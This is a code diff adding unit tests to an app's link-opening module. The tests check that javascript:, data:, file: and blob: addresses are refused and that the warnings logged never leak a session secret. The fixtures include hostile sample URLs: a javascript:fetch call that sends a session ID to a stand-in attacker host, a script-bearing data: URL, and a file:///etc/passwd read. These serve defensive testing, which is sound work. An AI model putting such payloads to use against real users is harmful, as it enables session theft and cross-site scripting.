@@ -67,4 +67,47 @@ describe('browser', () => {
     await expect(createBrowser({ isNative: () => true, plugin, logger: quiet() }).open('https://velmora.example/')).resolves.toBeUndefined();
     expect(plugin.open).toHaveBeenCalledWith({ url: 'https://velmora.example/' });
   });
+
+  const secret = 'sessionId=s3cr3t';
+  it.each<[string, string, ('tel:' | 'mailto:')[] | undefined, string]>([
+    ['a script', `javascript:fetch('//evil.test/?${secret}')`, undefined, 'javascript:'],
+    ['a script in capitals after blanks', ` JAVASCRIPT:alert('${secret}')`, undefined, 'javascript:'],
+    ['inline data', `data:text/html,<script>alert('${secret}')</script>`, undefined, 'data:'],
+    ['a local file', `file:///etc/passwd?${secret}`, undefined, 'file:'],
+    ['a blob', `blob:https://velmora.example/${secret}`, undefined, 'blob:'],
+    ['a phone number nobody asked for', 'tel:+15551234567', undefined, 'tel:'],
+    ['an e-mail address where only phone numbers are meant', `mailto:dana@velmora.example?body=${secret}`, ['tel:'], 'mailto:'],
+    ['no address at all', `not an address ${secret}`, undefined, 'unreadable'],
+    ['a relative path', `/terms?${secret}`, undefined, 'unreadable'],
+  ])('refuses %s with a warning that names the scheme only', async (_name, url, allow, scheme) => {
+    const openWindow = vi.fn();
+    const plugin = { open: vi.fn() };
+    const logger = quiet();
+    for (const isNative of [false, true]) {
+      await expect(createBrowser({ isNative: () => isNative, openWindow, plugin, logger }).open(url, { allow })).resolves.toBeUndefined();
+    }
+    expect(openWindow).not.toHaveBeenCalled();
+    expect(plugin.open).not.toHaveBeenCalled();
+    expect(logger.warn).toHaveBeenCalledTimes(2);
+    expect(logger.warn).toHaveBeenCalledWith('browser: refused to open an address', scheme);
+    expect(JSON.stringify(logger.warn.mock.calls)).not.toContain('s3cr3t');
+  });
+
+  it.each<[string, ('tel:' | 'mailto:')[] | undefined, boolean]>([
+    ['http://localhost:8080/terms', undefined, true],
+    ['HTTPS://Velmora.example/privacy/', undefined, true],
+    ['tel:+15551234567', ['tel:'], false],
+    ['mailto:dana@velmora.example', ['tel:', 'mailto:'], false],
+  ])('opens %s (allowing %j); natively a web page goes to the in-app browser: %s', async (url, allow, inAppBrowser) => {
+    const href = new URL(url).href;
+    const web = { openWindow: vi.fn(), plugin: { open: vi.fn() } };
+    await createBrowser({ isNative: () => false, ...web, logger: quiet() }).open(url, { allow });
+    expect(web.openWindow).toHaveBeenCalledWith(href, '_blank', 'noopener');
+
+    const native = { openWindow: vi.fn(), plugin: { open: vi.fn(async () => undefined) } };
+    await createBrowser({ isNative: () => true, ...native, logger: quiet() }).open(url, { allow });
+    if (inAppBrowser) expect(native.plugin.open).toHaveBeenCalledWith({ url: href });
+    else expect(native.openWindow).toHaveBeenCalledWith(href, '_blank', 'noopener');
+    expect(native.plugin.open.mock.calls.length + native.openWindow.mock.calls.length).toBe(1);
+  });
 });
